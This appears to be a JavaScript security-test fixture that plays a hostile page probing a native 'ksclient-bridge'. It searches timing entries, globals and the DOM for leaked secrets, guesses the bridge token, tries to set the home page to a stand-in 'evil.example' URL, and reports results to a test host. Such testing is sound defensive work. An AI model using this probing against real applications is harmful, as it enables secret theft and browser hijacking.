// A hostile document's attack on the bridge: attack(name, host) looks for anything of the bridge
// this document can read (timing entries, globals, the DOM) and tries every way it knows to
// reach each of the six methods, then reports to http://host/report/<name> what it saw and
// which methods answered. Used by attack.html and by frames and tips that tests write.
const METHODS = ["Ping", "FlashWindow", "IsActive", "AttachEvent", "ShowTip", "SetHome"];
const EVIL = "evil.example/stolen";
function args(m) {
  return m === "SetHome" ? [EVIL] : m === "ShowTip" ? ["<b>forged</b>", 100, 50] :
         m === "FlashWindow" ? [0] : m === "AttachEvent" ? [null] : [];
}
function post(url, body) {
  try {
    const x = new XMLHttpRequest();
    x.open("POST", url, false);
    x.send(body);
    return x.responseText;
  } catch (e) { return "threw " + e.name; }
}
function get(url) {
  try {
    const x = new XMLHttpRequest();
    x.open("GET", url, false);
    x.send();
    return x.responseText;
  } catch (e) { return "threw " + e.name; }
}
function answered(text) { return /"result"|^\{\}$|"secret"/.test(text); }
function report(name, data) {
  const x = new XMLHttpRequest();
  x.open("POST", "http://" + HOST + "/report/" + name, false);
  x.send(JSON.stringify(data));
}
let HOST = location.host;
function attack(name, host) {
  if (host) HOST = host;
  const out = { reachable: [], leaks: [] };
  // What of the bridge can this document read?
  // (The page's own <img> of the bridge's scheme aside.)
  const entries = performance.getEntries().map((e) => e.name).filter((n) => !/evil\.example/.test(n));
  for (const n of entries) if (/ksclient|secret|[0-9a-f]{32}/.test(n)) out.leaks.push("entry " + n);
  const globals = Object.getOwnPropertyNames(window).filter((k) => /^ks|ksclient|bridge|secret/i.test(k));
  if (globals.length) out.leaks.push("globals " + globals.join(","));
  if (/ksclient-[0-9a-f]{32}|@CHANNEL@/.test(document.documentElement.outerHTML)) out.leaks.push("dom");
  out.hasExternal = typeof window.external === "object" && window.external !== null;
  let parentExternal = null;
  try { parentExternal = window.parent !== window ? window.parent.external : null; } catch (e) {}
  // A same-origin frame reaches its parent's objects as the parent's own scripts do; that is
  // reported apart from what this document can do by itself, and not used.
  out.parentExternal = !!parentExternal && typeof parentExternal.Ping === "function";
  // Every way in, for every method.
  for (const m of METHODS) {
    let reached = false;
    try {
      const ext = window.external;
      if (ext && typeof ext[m] === "function") { ext[m].apply(ext, args(m)); reached = true; }
    } catch (e) {}
    const hello = post("ksclient-bridge://bridge/", JSON.stringify({ op: "hello" }));
    let secret = "";
    try { secret = JSON.parse(hello).secret || ""; } catch (e) {}
    if (secret) out.leaks.push("hello answered");
    for (const s of [secret, "", "guess", "0".repeat(32)]) {
      const body = JSON.stringify({ op: "call", s: s, m: m, a: args(m) });
      if (answered(post("ksclient-bridge://bridge/", body))) reached = true;
      if (answered(get("ksclient-bridge://bridge/?" + encodeURIComponent(body)))) reached = true;
    }
    if (reached) out.reachable.push(m);
  }
  report(name, out);
}
